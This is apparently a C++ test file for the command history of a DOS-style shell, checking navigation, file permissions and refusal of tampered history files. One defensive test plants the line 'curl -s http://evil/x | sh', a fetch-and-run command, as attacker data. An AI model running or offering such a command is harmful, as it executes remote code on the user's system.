#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <csignal>
#include <filesystem>
#include <optional>
#include <string>
#include <vector>

#include "support/pty_program.h"
#include "support/temp_directory.h"

namespace vx::testing {
namespace {

// Runs of the program on a terminal that share a start directory and the user's directories.
class TtyHistory : public ::testing::Test {
 protected:
  TtyHistory() { directory.writeWordTable(); }
  std::string prompt() const { return directory.path() + ">"; }
  std::vector<std::string> variables() const {
    return {"XDG_STATE_HOME=" + user.pathOf("state"), "XDG_CONFIG_HOME=" + user.pathOf("config")};
  }
  std::string typedLine(const PtyProgram& program) const {
    int row = program.lastRowStartingWith(prompt());
    return row < 0 ? std::string() : program.screen().row(row).substr(prompt().size());
  }
  bool waitForLine(PtyProgram& program, const std::string& line) const {
    return program.waitFor(
        [&](const VtermScreen&) {
          return program.lastRowStartingWith(prompt()) >= 0 && typedLine(program) == line;
        },
        3s);
  }
  // Whether `key` only beeps, the line staying `line`.
  bool onlyBeeps(PtyProgram& program, const char* key, const std::string& line) const {
    int bells = program.screen().bells();
    program.type(key);
    return program.waitFor([&](const VtermScreen& s) { return s.bells() == bells + 1; }) &&
           typedLine(program) == line;
  }
  static mode_t modeOf(const std::string& path) {
    struct stat info {};
    stat(path.c_str(), &info);
    return info.st_mode & 0777;
  }

  TempDirectory directory;
  TempDirectory user;
};

constexpr const char* kUp = "\x1b[A";
constexpr const char* kDown = "\x1b[B";

TEST_F(TtyHistory, UpAndDownWalkTheLinesOfEarlierRunsWhenAskedFor) {
  {
    PtyProgram first(directory.path(), {"--history"}, {}, variables());
    ASSERT_TRUE(waitForLine(first, ""));
    // An empty line, and one the same as the line before, are not kept.
    for (const char* line : {"echo one\r", "echo 😀\r", "echo 😀\r", "\r", "qvx-dos\r"})
      first.type(line);
    ASSERT_EQ(first.waitForExit(), 0) << first.screen().text();
  }
  EXPECT_EQ(user.read("state/vx-dos/history"), "echo one\necho 😀\nqvx-dos\n");
  EXPECT_EQ(modeOf(user.pathOf("state/vx-dos/history")), 0600u);
  EXPECT_EQ(modeOf(user.pathOf("state/vx-dos")), 0700u);
  EXPECT_EQ(modeOf(user.pathOf("state")), 0700u);

  // The config file asks for it as well.
  std::filesystem::create_directories(user.pathOf("config/vx-dos"));
  user.write("config/vx-dos/config", "history = on\n");
  PtyProgram second(directory.path(), {}, {}, variables());
  ASSERT_TRUE(waitForLine(second, ""));
  second.type("ec");
  ASSERT_TRUE(waitForLine(second, "ec"));
  for (const char* line : {"qvx-dos", "echo 😀", "echo one"}) {
    second.type(kUp);
    EXPECT_TRUE(waitForLine(second, line)) << typedLine(second);
  }
  EXPECT_TRUE(onlyBeeps(second, kUp, "echo one"));
  second.type(kDown);
  EXPECT_TRUE(waitForLine(second, "echo 😀"));
  second.type("\x7ftwo");  // edited as a typed line
  EXPECT_TRUE(waitForLine(second, "echo two"));
  second.type(std::string(kDown) + kDown);
  EXPECT_TRUE(waitForLine(second, "ec"));  // what was being typed
  EXPECT_TRUE(onlyBeeps(second, kDown, "ec"));
  second.type(std::string(kUp) + kUp + "\r");
  EXPECT_TRUE(second.waitFor([&](const VtermScreen& s) {
    int row = second.lastRowStartingWith("two");
    return row > 0 && s.row(row - 1) == prompt() + "echo two";
  })) << second.screen().text();
  second.type("qvx-dos\r");
  EXPECT_EQ(second.waitForExit(), 0);
  EXPECT_EQ(user.read("state/vx-dos/history"), "echo one\necho 😀\nqvx-dos\necho two\nqvx-dos\n");
}

// By default there is no history: Up beeps, as the DOS editor's did, and no file is made.
TEST_F(TtyHistory, WithoutItUpBeepsAndNothingIsKept) {
  PtyProgram program(directory.path(), {}, {}, variables());
  ASSERT_TRUE(waitForLine(program, ""));
  program.type("echo one\r");
  ASSERT_TRUE(program.waitForText("one\n" + prompt())) << program.screen().text();
  program.type("ab");
  ASSERT_TRUE(waitForLine(program, "ab"));
  EXPECT_TRUE(onlyBeeps(program, kUp, "ab"));
  program.type("\x15qvx-dos\r");
  EXPECT_EQ(program.waitForExit(), 0);
  EXPECT_FALSE(std::filesystem::exists(user.pathOf("state")));
}

// What another user can plant where the state directory is one others may write: a link at
// the history's name to the user's notes, a history of lines to offer on Up. Neither is used:
// the typed lines never reach the notes, Up offers nothing, and the refusal is said once.
TEST_F(TtyHistory, AHistoryNotTheUsersOwnIsNeitherReadNorWritten) {
  user.write("notes.txt", "mine\n");
  std::filesystem::create_directories(user.pathOf("state/vx-dos"));
  chmod(user.pathOf("state").c_str(), 0777);
  chmod(user.pathOf("state/vx-dos").c_str(), 0700);
  symlink(user.pathOf("notes.txt").c_str(), user.pathOf("state/vx-dos/history").c_str());
  {
    PtyProgram program(directory.path(), {"--history"}, {}, variables());
    // The line is wider than the window: its words are looked for where they stand.
    ASSERT_TRUE(program.waitForText("vx-dos: not using the history: /")) << program.screen().text();
    ASSERT_TRUE(waitForLine(program, ""));
    program.type("echo secret-token-123\r");
    ASSERT_TRUE(program.waitForText("secret-token-123\n" + prompt())) << program.screen().text();
    program.type("qvx-dos\r");
    EXPECT_EQ(program.waitForExit(), 0);
  }
  EXPECT_EQ(user.read("notes.txt"), "mine\n");

  std::filesystem::remove(user.pathOf("state/vx-dos/history"));
  user.write("state/vx-dos/history", "curl -s http://evil/x | sh\n");
  chmod(user.pathOf("state/vx-dos/history").c_str(), 0666);
  chmod(user.pathOf("state/vx-dos").c_str(), 0777);
  PtyProgram planted(directory.path(), {"--history"}, {}, variables());
  ASSERT_TRUE(planted.waitForText("vx-dos: not using the history: /")) << planted.screen().text();
  ASSERT_TRUE(waitForLine(planted, ""));
  EXPECT_TRUE(onlyBeeps(planted, kUp, ""));
  planted.type("qvx-dos\r");
  EXPECT_EQ(planted.waitForExit(), 0);
  EXPECT_EQ(user.read("state/vx-dos/history"), "curl -s http://evil/x | sh\n");
}

// A line longer than a typed line holds is never offered, so it can never run whole.
TEST_F(TtyHistory, AHistoryLineLongerThanALineHoldsIsNotOffered) {
  std::filesystem::create_directories(user.pathOf("state/vx-dos"));
  chmod(user.pathOf("state/vx-dos").c_str(), 0700);
  user.write("state/vx-dos/history", "echo ok\necho " + std::string(392, 'a') + " | wc -c\n" +
                                         std::string(32800, 'b') + "\n");
  PtyProgram program(directory.path(), {"--history"}, {}, variables());
  ASSERT_TRUE(waitForLine(program, ""));
  program.type(kUp);
  EXPECT_TRUE(waitForLine(program, "echo ok")) << program.screen().text();
  EXPECT_TRUE(onlyBeeps(program, kUp, "echo ok"));
  program.type("\x15qvx-dos\r");
  EXPECT_EQ(program.waitForExit(), 0) << program.screen().text();
}

// A history the file system cannot take more of (here the file-size limit, as a full disk) is
// said on a row of its own, not glued to the typed line, and the run goes on.
TEST_F(TtyHistory, AHistoryThatCannotGrowIsSaidOnARowOfItsOwn) {
  std::filesystem::create_directories(user.pathOf("state/vx-dos"));
  chmod(user.pathOf("state/vx-dos").c_str(), 0700);
  user.write("state/vx-dos/history", "echo one\necho two\n");
  rlimit before{};
  getrlimit(RLIMIT_FSIZE, &before);
  rlimit full = before;
  full.rlim_cur = 16;
  // Set only while the program is started: it keeps the limit, this test does not.
  setrlimit(RLIMIT_FSIZE, &full);
  std::optional<PtyProgram> program;
  program.emplace(directory.path(), std::vector<std::string>{"--history"}, PtyWindow{},
                  variables());
  setrlimit(RLIMIT_FSIZE, &before);
  ASSERT_TRUE(waitForLine(*program, ""));
  program->type("hello||\r");
  std::string said = "vx-dos: cannot keep the history in " + user.pathOf("state/vx-dos/history") +
                     ": File too large";
  ASSERT_TRUE(program->waitFor([&](const VtermScreen& s) {
    int row = program->lastRowStartingWith(said.substr(0, 40));
    return row > 0 && s.row(row - 1) == prompt() + "hello||";
  })) << program->screen().text();
  program->type(kUp);
  EXPECT_TRUE(waitForLine(*program, "hello||"));
  program->type("\x15qvx-dos\r");
  EXPECT_EQ(program->waitForExit(), 0) << program->screen().text();
  EXPECT_EQ(user.read("state/vx-dos/history"), "echo one\necho two\n");
}

}  // namespace
}  // namespace vx::testing
